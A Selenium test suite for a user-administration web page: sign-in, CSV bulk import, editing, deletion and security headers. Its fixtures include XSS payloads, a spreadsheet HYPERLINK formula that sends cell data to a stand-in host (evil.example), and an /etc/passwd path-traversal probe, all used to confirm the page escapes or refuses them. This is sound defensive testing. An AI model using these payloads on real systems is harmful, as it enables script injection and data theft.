"""The administration web page in a real browser (Debian's headless Chromium
through Selenium) against the real binary: sign-in, users, adding users from
CSV with progress, editing, deleting, hostile texts, paging, keyboard use,
small screens and the security headers.

Features whose API route this server does not have yet are skipped with the
route's name; each route is probed once at set-up, so the test runs as soon
as the route lands. Screenshots of each screen go to QUORVANE_SCREENSHOT_DIR
(default: screenshots/ beside the binary under test)."""

import csv
import io
import json
import os
import time
import unittest

try:
    from selenium.webdriver.common.action_chains import ActionChains
    from selenium.webdriver.common.keys import Keys
except ImportError:  # the tests skip: browser.available() says why
    pass

import browser
from browser import Browser
from harness import Sandbox, insert_users
from test_users_api import FIXED_DIGEST, IMPORTED as USERS

# Each digest takes a moment, as Authelia's own do, and two run at a time: a
# batch of 50 users then lasts several of the page's polls of its job, however
# many cores the machine has.
STAND_IN = {"STANDIN_AUTHELIA_MODE": "fixed", "STANDIN_AUTHELIA_DIGEST": FIXED_DIGEST,
            "STANDIN_AUTHELIA_SLEEP": "0.05", "QUORVANE_HASH_WORKERS": "2"}
UNAVAILABLE = browser.available()

# Texts that would run script or change the page if they were put in as HTML.
HOSTILE = [
    "<img src=x onerror=alert(1)>",
    "<script>alert(2)</script>",
    "\"><svg onload=alert(3)>",
    "<b>bold</b> &amp; &lt;i&gt;",
    "javascript:alert(4)",
    "' onmouseover='alert(5)",
]


def bulk_body(*users):
    return json.dumps({"users": list(users)})


def probe_routes(service):
    """Which of the newer routes the server under test has."""
    put = service.api("PUT", "/api/users/alice")
    reset = service.api("GET", "/api/users/alice/password-reset")
    listed = service.api("GET", "/api/users?limit=1")
    return {
        "PATCH /api/users/{username}": "PATCH" in (put.header("Allow") or ""),
        "POST /api/users/{username}/password-reset": reset.status == 405,
        "GET /api/groups": service.api("GET", "/api/groups").status == 200,
        "GET /api/audit": service.api("GET", "/api/audit").status == 200,
        "GET /api/sync": service.api("GET", "/api/sync").status == 200,
        "GET /api/users?limit=": listed.header("X-Total-Count") is not None,
    }


class PageTestCase(unittest.TestCase):
    """One service and one browser for the class; each test signs in anew."""

    users = USERS
    stand_in = STAND_IN  # how the stand-in Authelia answers

    @classmethod
    def prepare(cls, box):
        """What a class of tests changes in the sandbox before the service starts."""

    @classmethod
    def setUpClass(cls):
        cls.box = Sandbox(users=cls.users, watch=True)
        try:
            cls.prepare(cls.box)
            cls.service = cls.box.start(env=cls.stand_in)
            cls.base = f"http://{cls.service.address}"
            cls.routes = probe_routes(cls.service)
            cls.browser = Browser()
        except BaseException:
            cls.box.close()
            raise

    @classmethod
    def tearDownClass(cls):
        cls.browser.close()
        cls.box.close()

    def setUp(self):
        self.b = self.browser
        self.b.driver.set_window_size(1280, 900)
        self.b.read_log()
        self.b.log.clear()

    def tearDown(self):
        self.assertIsNone(self.b.alert_text(), "an alert fired")
        self.assertEqual(self.b.errors(), [], "the browser logged errors")

    def need(self, route):
        if not self.routes[route]:
            self.skipTest(f"{route} is not on this server yet")

    # Steps every test uses

    def open_signed_out(self):
        # The token is forgotten on a page of the same origin without the
        # page's scripts: a page still signed in would go on calling the API
        # while its token went, and be refused.
        self.b.driver.get(f"{self.base}/api/health")
        self.b.script("sessionStorage.clear()")
        self.b.driver.get(f"{self.base}/admin/")
        return self.b.wait_visible("#token")

    def sign_in(self, view="#/users", token=None):
        self.open_signed_out()
        self.b.find("#token").send_keys(token or self.box.secret, Keys.ENTER)
        self.b.wait_text("#users-count", "of")
        if view != "#/users":
            self.go(view)

    def go(self, hash_route):
        self.b.script("window.location.hash = arguments[0]", hash_route)

    def notice(self, fragment, timeout=20):
        return self.b.wait_text("#notice-text", fragment, timeout).text

    def open_user(self, username):
        self.go("#/user/" + self.b.script("return encodeURIComponent(arguments[0])", username))
        self.b.wait(lambda: self.b.find("#user-panels").is_displayed()
                    and self.b.find("#user-display-name").get_attribute("value") != "",
                    what=f"user {username} to show")

    def create(self, *users):
        resp = self.service.api("POST", "/api/users/bulk", bulk_body(*users))
        self.assertEqual(resp.status, 200, resp)
        return json.loads(resp.body)["users"]

    def delete_later(self, pattern):
        """Deletes, once the test is over, the users it made (LIKE pattern):
        the class's other tests count the users."""
        def delete():
            for (name,) in self.box.query("SELECT username FROM users WHERE username LIKE ?", (pattern,)):
                self.service.api("DELETE", "/api/users/" + name)
        self.addCleanup(delete)

    def api_user(self, username):
        resp = self.service.api("GET", "/api/users/" + username)
        return json.loads(resp.body) if resp.status == 200 else None

    def download_csv(self, button="#add-download", name="new-users.csv"):
        """The rows of the file a "Download CSV" button saves, read as a
        spreadsheet would: it must begin with a UTF-8 byte order mark."""
        saved = os.path.join(self.b.downloads, name)
        if os.path.exists(saved):
            os.remove(saved)  # the browser would save the next one under another name
        self.b.find(button).click()
        self.b.wait(lambda: os.path.exists(saved) and os.path.getsize(saved) > 0, what="the download")
        with open(saved, "rb") as f:
            data = f.read()
        os.remove(saved)
        self.assertTrue(data.startswith(b"\xef\xbb\xbf"), data[:20])
        return list(csv.DictReader(io.StringIO(data.decode("utf-8-sig"), newline="")))

    def close_dialog(self):
        self.b.find("#confirm-cancel").click()
        self.b.wait(lambda: not self.b.find("#confirm").is_displayed(), what="the dialog to close")

    def copied_with(self, button, notice):
        """What the clipboard holds after a Copy button was clicked and said
        it copied (the notice's text)."""
        self.b.driver.execute_cdp_cmd("Browser.grantPermissions", {
            "origin": self.base, "permissions": ["clipboardReadWrite", "clipboardSanitizedWrite"]})
        self.b.find(button).click()
        self.notice(notice)
        return self.b.driver.execute_async_script(
            "navigator.clipboard.readText().then(arguments[0], e => arguments[0]('failed: ' + e))")

    def sideways_overflow(self):
        return self.b.script("const e = document.documentElement; return e.scrollWidth - e.clientWidth")

    def texts(self, css):
        return [e.text for e in self.b.find_all(css)]


@unittest.skipIf(UNAVAILABLE, UNAVAILABLE)
class WebPageTest(PageTestCase):
    def test_security_headers_and_addresses(self):
        policy = ("default-src 'self'; base-uri 'none'; form-action 'self'; "
                  "frame-ancestors 'none'; object-src 'none'")
        files = {"/admin/": "text/html; charset=utf-8",
                 "/admin/index.html": "text/html; charset=utf-8",
                 "/admin/js/app.js": "text/javascript; charset=utf-8",
                 "/admin/app.css": "text/css; charset=utf-8",
                 "/admin/icon.svg": "image/svg+xml"}
        for path, content_type in files.items():
            resp = self.service.request("GET", path)
            self.assertEqual(resp.status, 200, path)
            self.assertEqual(resp.header("Content-Type"), content_type, path)
            self.assertEqual(resp.header("Content-Security-Policy"), policy, path)
            self.assertEqual(resp.header("X-Content-Type-Options"), "nosniff", path)
            self.assertEqual(resp.header("Referrer-Policy"), "no-referrer", path)
            self.assertEqual(resp.header("X-Frame-Options"), "DENY", path)
            self.assertEqual(resp.header("Cache-Control"), "no-cache", path)
            self.assertIsNone(resp.header("Set-Cookie"), path)
            head = self.service.request("HEAD", path)
            self.assertEqual((head.status, head.body), (200, b""), path)
            self.assertEqual(head.header("Content-Length"), str(len(resp.body)), path)
            again = self.service.request("GET", path, headers={"If-None-Match": resp.header("ETag")})
            self.assertEqual((again.status, again.body), (304, b""), path)
        page = self.service.request("GET", "/admin/").text
        self.assertNotRegex(page, r"<script(?![^>]*\bsrc=)", "inline script")
        self.assertNotRegex(page, r"<style|\sstyle=|\son[a-z]+=", "inline style or handler")

        root = self.service.request("GET", "/")
        self.assertEqual((root.status, root.header("Location")), (302, "/admin/"))
        for method, path, status in [("GET", "/admin/missing.js", 404), ("GET", "/admin/%2e%2e/%2e%2e/etc/passwd", 404),
                                     ("GET", "/admin/../api/health", 301), ("POST", "/admin/", 405),
                                     ("GET", "/admin", 301), ("POST", "/", 404), ("GET", "/index.html", 404)]:
            resp = self.service.request(method, path)
            self.assertEqual(resp.status, status, f"{method} {path}")
            if status != 301:
                self.assertEqual(resp.header("X-Content-Type-Options"), "nosniff", f"{method} {path}")

        # The browser enforces the policy: an inline script put into the page does not run.
        self.open_signed_out()
        self.b.script("const s = document.createElement('script');"
                      "s.textContent = 'window.inlineRan = true'; document.body.append(s);")
        self.assertIsNone(self.b.script("return window.inlineRan"))
        violations = [e for e in self.b.errors() if "Content Security Policy" in e["message"]]
        self.assertTrue(violations, self.b.log)
        self.b.log.clear()

    def test_sign_in_with_a_wrong_then_the_right_token(self):
        self.b.driver.get(self.base + "/")
        self.b.wait_visible("#token")
        self.assertTrue(self.b.driver.current_url.endswith("/admin/"), self.b.driver.current_url)
        self.b.wait_focus("token")
        self.b.screenshot("sign-in")

        self.b.find("#token").send_keys("not-the-token", Keys.ENTER)
        error = self.b.wait_text("#sign-in-error", "refused")
        self.assertIn("Invalid or expired token", error.text)
        self.assertIn("Check that you copied all of it", error.text)
        self.assertIsNone(self.b.script("return sessionStorage.getItem('quorvane.token')"))
        self.assertFalse(self.b.find("#nav").is_displayed())
        self.b.screenshot("sign-in-refused")

        field = self.b.find("#token")
        field.clear()
        field.send_keys(self.box.secret, Keys.ENTER)
        self.b.wait(lambda: {"alice", "bob"} <= set(self.texts("#users-rows a")), what="the users")
        self.assertFalse(self.b.find("#sign-in-error").is_displayed())
        self.assertEqual(self.b.script("return sessionStorage.getItem('quorvane.token')"), self.box.secret)
        self.assertEqual(self.b.script("return localStorage.length"), 0)
        self.assertEqual(self.b.script("return document.cookie"), "")
        self.b.screenshot("users")

        # The token is in no address the page asked for or shows.
        self.open_user("alice")
        addresses = self.b.script("return performance.getEntriesByType('resource').map(e => e.name)")
        addresses.append(self.b.driver.current_url)
        self.assertTrue(any("/api/users" in a for a in addresses), addresses)
        self.assertFalse([a for a in addresses if self.box.secret in a], addresses)
        self.b.screenshot("user")

        self.b.find("#sign-out").click()
        self.notice("Signed out")
        self.b.wait_visible("#token")
        self.assertIsNone(self.b.script("return sessionStorage.getItem('quorvane.token')"))
        self.assertEqual(self.b.find("#users-rows").text, "")
        self.b.driver.refresh()
        self.b.wait_visible("#token")
        self.assertFalse(self.b.find("#view-users").is_displayed())

    def test_a_revoked_token_signs_the_tab_out(self):
        self.sign_in()
        self.b.script("sessionStorage.setItem('quorvane.token', 'revoked-token')")
        self.go("#/groups")
        error = self.b.wait_text("#sign-in-error", "refused the token")
        self.assertIn("Sign in again", error.text)
        self.assertIsNone(self.b.script("return sessionStorage.getItem('quorvane.token')"))

    def test_add_50_users_from_csv_with_progress_and_passwords_shown_once(self):
        rows = ["username,display_name,email,groups"]
        rows += [f'csv-user-{i:02},"Csv User {i:02}, Jr.",csv{i:02}@example.org,csv;batch{i % 2}'
                 for i in range(1, 51)]
        rows += ["csv-bad-1,,nobody@example.org,csv", "csv-bad-2,Bad Mail,not-an-address,"]
        self.sign_in("#/add")
        self.b.wait_visible("#add-csv-text")
        self.b.script("document.getElementById('add-csv-text').value = arguments[0]", "\n".join(rows) + "\n")
        self.b.find("#add-csv button[type=submit]").click()
        summary = self.b.wait_text("#add-preview-summary", "50 of 52 users ready")
        self.assertIn("2 flagged lines are not sent", summary.text)
        flagged = self.b.find_all("#add-preview-rows tr.invalid")
        self.assertEqual(len(flagged), 2)
        self.assertIn("display name is empty", flagged[0].text)
        self.assertIn("e-mail is not one address", flagged[1].text)
        self.assertEqual(self.b.find("#add-send").text, "Create 50 users")
        self.b.full_page_screenshot("add-preview")

        # Every value the progress bar takes, as the page sets it.
        self.b.script("""
            window.progressSeen = [];
            const bar = document.getElementById('add-progress-bar');
            new MutationObserver(() => window.progressSeen.push([bar.value, bar.max]))
              .observe(bar, {attributes: true});""")
        self.b.find("#add-send").click()
        self.b.wait_visible("#add-progress-bar")
        self.b.screenshot("add-progress")
        self.b.wait_visible("#add-results", timeout=120)
        seen = self.b.script("return window.progressSeen")
        values = [value for value, maximum in seen if maximum == 50]
        self.assertEqual(values[-1], 50, seen)
        self.assertEqual(values, sorted(values), seen)
        self.assertTrue([v for v in values if 0 < v < 50], f"no step between start and end: {seen}")
        self.assertIn("Created 50 of 50 users.", self.b.find("#add-results-summary").text)

        passwords = {}
        for row in self.b.find_all("#add-results-rows tr"):
            cells = row.find_elements("css selector", "td")
            passwords[cells[0].text] = cells[2].text
            self.assertEqual(cells[1].text, "created")
        self.assertEqual(sorted(passwords), [f"csv-user-{i:02}" for i in range(1, 51)])
        self.assertTrue(all(len(p) == 16 for p in passwords.values()), passwords)
        created = self.box.query("SELECT username, displayname, groups FROM users WHERE username LIKE 'csv-%'")
        self.assertEqual(len(created), 50)
        self.assertIn(("csv-user-07", "Csv User 07, Jr.", '["csv","batch1"]'), created)
        self.b.full_page_screenshot("add-results")

        # Copy and download give the same passwords.
        copied = self.copied_with("#add-copy", "Copied the usernames and placeholder passwords")
        self.assertEqual(dict(list(csv.reader(io.StringIO(copied)))[1:]), passwords)
        downloaded = self.download_csv()
        self.assertEqual({r["username"]: r["placeholder_password"] for r in downloaded}, passwords)

        # The passwords are in no address and no storage, and gone once the view is left.
        state = self.b.script("return [location.href, JSON.stringify(sessionStorage), JSON.stringify(localStorage)]")
        for password in passwords.values():
            self.assertFalse([s for s in state if password in s])
        self.go("#/users")
        self.b.wait_text("#users-count", "of 52")
        self.go("#/add")
        self.b.wait_visible("#add-csv-text")
        page = self.b.script("return document.body.innerText + document.body.innerHTML")
        self.assertFalse([p for p in passwords.values() if p in page])
        self.assertFalse(self.b.find("#add-results").is_displayed())

    def test_a_creation_falls_back_to_plain_requests_when_no_job_can_start(self):
        created = self.box.run("token", "create", "page-jobs")
        self.assertEqual(created.returncode, 0, created)
        token = created.stdout.strip()
        self.delete_later("jobfill-%")
        self.delete_later("fallback-%")
        # Every place this token has for jobs taken by results nobody read.
        accepted = 0
        while accepted < 16:
            resp = self.service.request("POST", "/api/users/bulk", token=token,
                                        headers={"Prefer": "respond-async"}, body=bulk_body(
                                            {"username": f"jobfill-{accepted}", "display_name": "J",
                                             "email": f"jobfill{accepted}@example.org"}))
            self.assertIn(resp.status, (202, 503), resp)
            if resp.status == 503:  # four still running
                time.sleep(0.05)
            accepted += resp.status == 202
        refused = self.service.request("POST", "/api/users/bulk", token=token,
                                       headers={"Prefer": "respond-async"}, body=bulk_body(
                                           {"username": "jobfill-x", "display_name": "J",
                                            "email": "jobfillx@example.org"}))
        self.assertEqual((refused.status, refused.header("Retry-After")), (503, "60"), refused)

        self.sign_in("#/add", token=token)
        self.b.wait_visible("#add-csv-text")
        rows = [f"fallback-{i},Fallback {i},fallback{i}@example.org," for i in range(12)]
        self.b.script("document.getElementById('add-csv-text').value = arguments[0]", "\n".join(rows))
        self.b.find("#add-csv button[type=submit]").click()
        self.b.wait_text("#add-preview-summary", "12 of 12 users ready")
        self.b.find("#add-send").click()
        self.b.wait_visible("#add-results", timeout=120)
        self.assertIn("Created 12 of 12 users.", self.b.find("#add-results-summary").text)
        passwords = [row.find_elements("css selector", "td")[2].text
                     for row in self.b.find_all("#add-results-rows tr")]
        self.assertEqual(len(passwords), 12)
        self.assertTrue(all(len(p) == 16 for p in passwords), passwords)
        self.assertEqual(len(self.box.query("SELECT 1 FROM users WHERE username LIKE 'fallback-%'")), 12)
        self.assertEqual(self.box.query("SELECT 1 FROM users WHERE username = 'jobfill-x'"), [])

    def test_downloaded_csv_neutralises_formulas_and_reads_back_exactly(self):
        names = {
            "formula-1": '=HYPERLINK("http://evil.example/?p="&D3,"open")',
            "formula-2": "+SUM(A1:A9)",
            "formula-3": "-2+3",
            "formula-4": "@cmd",
            "formula-5": "Zoë Ünïcode, « quoted »",
        }
        self.delete_later("formula-%")
        text = io.StringIO()
        writer = csv.writer(text, lineterminator="\n")
        for username, display_name in names.items():
            writer.writerow([username, display_name, f"{username}@example.org", ""])
        self.sign_in("#/add")
        self.b.wait_visible("#add-csv-text")
        self.b.script("document.getElementById('add-csv-text').value = arguments[0]", text.getvalue())
        self.b.find("#add-csv button[type=submit]").click()
        self.b.wait_text("#add-preview-summary", "5 of 5 users ready")
        self.b.find("#add-send").click()
        self.b.wait_visible("#add-results", timeout=120)
        passwords = {row.find_elements("css selector", "td")[0].text:
                     row.find_elements("css selector", "td")[2].text
                     for row in self.b.find_all("#add-results-rows tr")}
        self.assertEqual(sorted(passwords), sorted(names))

        rows = {r["username"]: r for r in self.download_csv()}
        self.assertEqual(sorted(rows), sorted(names))
        for username, display_name in names.items():
            shown = "'" + display_name if display_name[0] in "=+-@" else display_name
            self.assertEqual(rows[username]["display_name"], shown)
            # every password reads back exactly: none begins like a formula
            self.assertEqual(rows[username]["placeholder_password"], passwords[username])
            self.assertNotIn(passwords[username][0], "=+-@")

    def test_a_csv_file_is_read_into_the_preview(self):
        path = self.box.write("upload.csv", 'fileuser1,File User,file1@example.org,dev\r\n'
                              f'fileuser2,"{HOSTILE[0]}",file2@example.org,"a;b;a"\r\n'
                              'fileuser1,Again,again@example.org,\r\n')
        self.sign_in("#/add")
        self.b.wait_visible("#add-csv-file").send_keys(path)
        self.b.wait_text("#add-preview-summary", "2 of 3 users ready")
        rows = [[c.text for c in r.find_elements("css selector", "td")]
                for r in self.b.find_all("#add-preview-rows tr")]
        self.assertEqual(rows, [["3", "fileuser1", "Again", "again@example.org", "", "username repeats line 1"],
                                ["1", "fileuser1", "File User", "file1@example.org", "dev", "ready"],
                                ["2", "fileuser2", HOSTILE[0], "file2@example.org", "a, b", "ready"]])
        self.b.find("#add-cancel").click()
        self.b.wait_visible("#add-csv-text")
        self.assertIn("fileuser2", self.b.find("#add-csv-text").get_attribute("value"))

    def test_the_preview_asks_the_server(self):
        """Lines the page finds nothing against go through the server's dry
        run: an existing user is flagged, and nothing is created."""
        self.sign_in("#/add")
        self.b.wait_visible("#add-csv-text")
        audit_rows = self.box.query("SELECT COUNT(*) FROM audit_log")
        self.b.script("document.getElementById('add-csv-text').value = arguments[0]",
                      "alice,Alice Again,alice-again@example.org\ndry-newbie,Newbie,dry-newbie@example.org\n")
        self.b.find("#add-csv button[type=submit]").click()
        self.b.wait_text("#add-preview-summary", "1 of 2 users ready")
        rows = [[c.text for c in r.find_elements("css selector", "td")]
                for r in self.b.find_all("#add-preview-rows tr")]
        self.assertEqual([rows[0][1], rows[0][5]], ["alice", "user already exists"])
        self.assertEqual([rows[1][1], rows[1][5]], ["dry-newbie", "ready"])
        self.assertEqual(self.box.query("SELECT username FROM users WHERE username = 'dry-newbie'"), [])
        self.assertEqual(self.box.query("SELECT COUNT(*) FROM audit_log"), audit_rows)
        self.b.find("#add-cancel").click()

    def test_csv_reading_cases(self):
        """The page's CSV reader, run in the browser on a table of texts."""
        cases = [
            ("a,A,a@x.org,g1;g2\n", [["a", "A", "a@x.org", ["g1", "g2"], []]]),
            ("username,display_name,email,groups\r\na,A,a@x.org\r\n", [["a", "A", "a@x.org", [], []]]),
            ("USERNAME, Display_Name ,email\na,A,a@x.org", [["a", "A", "a@x.org", [], []]]),
            ('"a","A, ""the"" first",a@x.org,""\n', [["a", 'A, "the" first', "a@x.org", [], []]]),
            ('a,"two\nlines",a@x.org,\nb,B,b@x.org,', [["a", "two\nlines", "a@x.org", [],
                                                        ["display name holds a control character"]],
                                                       ["b", "B", "b@x.org", [], []]]),
            ("\ufeffa,A,a@x.org,\n\n   \n", [["a", "A", "a@x.org", [], []]]),
            (" a , A , a@x.org , g ; ; g \n", [["a", "A", "a@x.org", ["g"], []]]),
            ("a,A,a@x.org,g,h\n", [["a", "A", "a@x.org", ["g"],
                                    ["expected 3 or 4 fields (username,display_name,email,groups), found 5"]]]),
            ("a,A\n", [["a", "A", "", [], ["expected 3 or 4 fields (username,display_name,email,groups), found 2"]]]),
            (",,\n", [["", "", "", [], ["username is empty", "display name is empty", "e-mail is empty"]]]),
            ("a,A,a b@x.org\nb,B,<b@x.org>\nc,C,c@x.org>NOTIFY=x\nd,D,d@@x.org\n",
             [[n, n.upper(), e, [], ["e-mail is not one address such as name@example.org"]]
              for n, e in (("a", "a b@x.org"), ("b", "<b@x.org>"), ("c", "c@x.org>NOTIFY=x"), ("d", "d@@x.org"))]),
            ('a,A,a@x.org,"g]"\n', [["a", "A", "a@x.org", ["g]"],
                                    ['group \u201cg]\u201d may not hold , " [ ] or control characters']]]),
            # the server's rule: no control character, C1 included
            ('a,A,a@x.org,g\u0085x;t\tb\n', [["a", "A", "a@x.org", ["g\u0085x", "t\tb"],
                                               ['group \u201cg\u0085x\u201d may not hold , " [ ] or control characters',
                                                'group \u201ct\tb\u201d may not hold , " [ ] or control characters']]]),
        ]
        self.sign_in()
        for text, expected in cases:
            got = self.b.driver.execute_async_script("""
                const [text, done] = arguments;
                import('./js/csv.js').then(m => done(m.usersFromCsv(text).map(
                  u => [u.username, u.display_name, u.email, u.groups, u.problems])));""", text)
            self.assertEqual(got, expected, repr(text))

    def test_csv_cells_the_page_writes(self):
        """The one rule for every CSV cell the page produces, run in the browser."""
        cases = [("=1+2", "\"'=1+2\""), ("+1", "\"'+1\""), ("-1", "\"'-1\""), ("@x", "\"'@x\""),
                 ("\tx", "\"'\tx\""), ("\rx", "\"'\rx\""), ("a=b", '"a=b"'), (" =x", '" =x"'),
                 ('say "hi"', '"say ""hi"""'), ('="x"', '"\'=""x"""'), ("", '""'), (None, '""'),
                 (42, '"42"'), ("Zoë", '"Zoë"')]
        self.sign_in()
        got = self.b.driver.execute_async_script("""
            const [values, done] = arguments;
            import('./js/csv.js').then(m => done([values.map(m.csvCell),
              m.csvFileText([['a', '=b']])]));""", [value for value, _ in cases])
        self.assertEqual(got[0], [cell for _, cell in cases])
        self.assertEqual(got[1], '\ufeff"a","\'=b"\r\n')

    def test_add_one_user_by_form(self):
        self.sign_in("#/add")
        self.b.wait_visible("#add-username")
        self.b.find("#add-one button[type=submit]").click()
        self.b.wait_text("#add-one-error", "username is empty")
        self.b.find("#add-username").send_keys("formuser")
        self.b.find("#add-display-name").send_keys("Form User")
        self.b.find("#add-email").send_keys("form@example.org")
        self.b.find("#add-groups").send_keys("dev; ops", Keys.ENTER)
        self.b.wait_visible("#add-results", timeout=60)
        self.assertIn("Created 1 of 1 users.", self.b.find("#add-results-summary").text)
        self.assertEqual(self.api_user("formuser")["groups"], ["dev", "ops"])
        self.b.find("#add-done").click()
        self.b.wait_visible("#add-username")

    def test_a_users_attributes_show_as_text(self):
        attributes = {"given_name": "<b>Ada</b>", "locale": "fr-FR",
                      "address": {"locality": "Paris", "country": "FR"}}
        created = self.create({"username": "ada", "display_name": "Ada", "email": "ada@example.org",
                               "attributes": attributes})
        self.assertEqual(created[0]["status"], "created", created)
        # the other tests share the users and count them
        self.addCleanup(self.service.api, "DELETE", "/api/users/ada")
        self.sign_in()
        self.open_user("ada")
        self.b.wait_visible("#user-attributes")
        pairs = [(dt.text, dd.text) for dt, dd in zip(self.b.find_all("#user-attributes dt"),
                                                       self.b.find_all("#user-attributes dd"))]
        self.assertEqual(sorted(pairs), sorted([("given_name", "<b>Ada</b>"), ("locale", "fr-FR"),
                                                ("address.locality", "Paris"),
                                                ("address.country", "FR")]))
        self.assertEqual(self.b.find_all("#user-attributes b"), [])
        self.b.screenshot("user-attributes")
        self.open_user("alice")
        self.b.wait_text("#user-title", "User alice")
        self.assertFalse(self.b.find("#user-attributes").is_displayed())
        self.assertFalse(self.b.find("#user-attributes-title").is_displayed())

    def test_delete_asks_with_the_users_name(self):
        self.create({"username": "dora", "display_name": "Dora", "email": "dora@example.org"})
        self.sign_in()
        self.open_user("dora")
        self.b.find("#user-delete").click()
        self.b.wait_visible("#confirm")
        self.assertEqual(self.b.find("#confirm-title").text, "Delete user dora?")
        self.assertEqual(self.b.find("#confirm-ok").text, "Delete dora")
        self.assertEqual(self.b.script("return document.activeElement.id"), "confirm-cancel")
        self.b.screenshot("delete-confirm")
        self.b.script("return document.activeElement").send_keys(Keys.ESCAPE)
        self.b.wait(lambda: not self.b.find("#confirm").is_displayed(), what="the dialog to close")
        self.assertIsNotNone(self.api_user("dora"))

        self.b.find("#user-delete").click()
        self.b.wait_visible("#confirm-ok").click()
        self.notice("User dora deleted")
        self.b.wait(lambda: self.b.driver.current_url.endswith("#/users"), what="the list")
        self.assertIsNone(self.api_user("dora"))
        self.b.wait(lambda: "dora" not in self.texts("#users-rows a"), what="dora to leave the list")
        self.go("#/user/dora")
        self.b.wait_text("#user-missing", "There is no user dora")
        self.assertFalse(self.b.find("#user-panels").is_displayed())

    def test_edit_groups(self):
        self.need("PATCH /api/users/{username}")
        self.create({"username": "gina", "display_name": "Gina", "email": "gina@example.org", "groups": ["dev"]})
        self.sign_in()
        self.open_user("gina")
        self.b.find("#user-new-group").send_keys("ops", Keys.ENTER)
        self.notice("Added gina to group ops")
        self.b.wait(lambda: "ops" in self.texts("#user-groups li span"), what="the ops chip")
        self.assertEqual(self.api_user("gina")["groups"], ["dev", "ops"])
        self.b.screenshot("user-groups")
        self.b.find("#user-groups button[aria-label='Remove gina from group dev']").click()
        self.notice("Removed gina from group dev")
        self.b.wait(lambda: self.texts("#user-groups li span") == ["ops"], what="dev to go")
        self.assertEqual(self.api_user("gina")["groups"], ["ops"])

    def test_edit_display_name_and_email(self):
        self.need("PATCH /api/users/{username}")
        self.create({"username": "ed", "display_name": "Ed", "email": "ed@example.org"})
        self.sign_in()
        self.open_user("ed")
        for css, value in (("#user-display-name", "Edward Example"), ("#user-email", "edward@example.org")):
            field = self.b.find(css)
            field.clear()
            field.send_keys(value)
        self.b.find("#user-details button[type=submit]").click()
        self.notice("Saved the details of ed")
        user = self.api_user("ed")
        self.assertEqual((user["display_name"], user["email"]), ("Edward Example", "edward@example.org"))
        field = self.b.find("#user-email")
        field.clear()
        field.send_keys("no-at-sign", Keys.ENTER)
        self.assertIn("Enter an e-mail address", self.notice("e-mail"))

    def test_disable_and_enable(self):
        self.need("PATCH /api/users/{username}")
        self.create({"username": "dina", "display_name": "Dina", "email": "dina@example.org"})
        self.sign_in()
        self.open_user("dina")
        self.b.find("#user-toggle-disabled").click()
        self.notice("Disabled dina")
        self.b.wait_text("#user-state", "Disabled")
        self.assertTrue(self.api_user("dina").get("disabled"))
        self.b.screenshot("user-disabled")
        self.b.wait_text("#user-toggle-disabled", "Enable user").click()
        self.notice("Enabled dina")
        self.b.wait_text("#user-state", "Enabled")
        self.assertFalse(self.api_user("dina").get("disabled", False))

    def test_reset_password(self):
        self.need("POST /api/users/{username}/password-reset")
        self.create({"username": "rita", "display_name": "Rita", "email": "rita@example.org"})
        self.sign_in()
        self.open_user("rita")
        self.b.find("#user-reset").click()
        self.assertEqual(self.b.wait_visible("#confirm-ok").text, "Reset password of rita")
        self.b.find("#confirm-ok").click()
        self.notice("Reset the password of rita")
        password = self.b.wait_visible("#user-reset-password").text
        self.assertEqual(len(password), 16)
        self.b.screenshot("user-reset")
        # The stand-in prints one fixed digest: the stored reset shows as the row's UPDATE.
        self.service.wait_for(
            lambda: self.box.query("SELECT 1 FROM sync_logs WHERE operation = 'UPDATE' "
                                   "AND username = 'rita'"),
            what="the new digest")
        self.go("#/users")
        self.b.wait_text("#users-count", "of")
        self.assertNotIn(password, self.b.script("return document.body.innerHTML"))

    def test_hostile_texts_are_shown_literally(self):
        # Group names hold no '"' (the stored group list cannot keep one; the API refuses them).
        users = [{"username": f"hostile{i}", "display_name": text, "email": f"hostile{i}@example.org",
                  "groups": [text.replace('"', ''), "hostile"]} for i, text in enumerate(HOSTILE)]
        # Names that are HTML, path steps or URL syntax.
        odd_names = ["<img src=x onerror=alert(9)>", "..", ".", "a/b?c#d%e&f=g"]
        users += [{"username": name, "display_name": "Odd name", "email": "odd@example.org", "groups": ["hostile"]}
                  for name in odd_names]
        created = self.create(*users)
        self.assertEqual([u["status"] for u in created], ["created"] * len(users), created)
        self.b.script("window.alert = () => { window.alerted = true; }")  # a guard for this page only
        self.sign_in()
        self.b.find("#users-q").send_keys("hostile", Keys.ENTER)
        self.b.wait_exact("#users-count", f"Users 1\u2013{len(HOSTILE)} of {len(HOSTILE)}")
        rows = {r.find_element("css selector", "td a").text: r.find_element("css selector", "td[data-label='Display name']")
                for r in self.b.find_all("#users-rows tr")}
        for i, text in enumerate(HOSTILE):
            self.assertEqual(rows[f"hostile{i}"].text, text)
        self.b.screenshot("hostile-texts")

        self.open_user("hostile0")
        self.assertEqual(self.b.find("#user-display-name").get_attribute("value"), HOSTILE[0])
        self.assertIn(HOSTILE[0], self.texts("#user-groups li span"))
        for name in odd_names:
            self.open_user(name)
            self.assertEqual(self.b.find("#user-title").text, f"User {name}")
            self.assertEqual(self.b.find("#user-display-name").get_attribute("value"), "Odd name")
        self.go("#/groups")
        self.b.wait_text("#groups-count", "Groups 1\u2013")
        headings = self.texts("#groups-rows td[data-label=Group] a")
        for text in HOSTILE:
            self.assertIn(text.replace('"', ''), headings)
        self.go("#/group/" + self.b.script("return encodeURIComponent(arguments[0])", HOSTILE[0]))
        self.b.wait_exact("#group-count", "1 member")
        self.assertEqual(self.b.find("#group-title").text, f"Group {HOSTILE[0]}")
        self.assertEqual(self.texts("#group-rows td[data-label=Username] a"), ["hostile0"])

        self.assertIsNone(self.b.script("return window.alerted"))
        elements = self.b.script("""return [document.querySelectorAll('img').length,
            document.querySelectorAll('script').length, document.querySelectorAll('svg, b, i').length]""")
        self.assertEqual(elements, [1, 1, 0])  # the header's icon, the page's module; nothing injected

    def test_groups_with_their_members(self):
        self.create({"username": "gm1", "display_name": "G M 1", "email": "gm1@example.org", "groups": ["guild"]},
                    {"username": "gm2", "display_name": "G M 2", "email": "gm2@example.org", "groups": ["guild"]})
        self.sign_in("#/groups")
        self.b.wait_text("#groups-count", "Groups 1\u2013")
        self.b.find("#groups-q").send_keys("guild")
        self.b.wait_exact("#groups-count", "Groups 1\u20131 of 1")
        row = self.b.find("#groups-rows tr")
        self.assertEqual(row.find_element("css selector", "td[data-label=Members]").text, "2 members")
        self.b.find("#groups-q").clear()
        self.b.find("#groups-q").send_keys(Keys.ENTER)
        self.b.wait(lambda: len(self.b.find_all("#groups-rows tr")) > 1, what="every group")
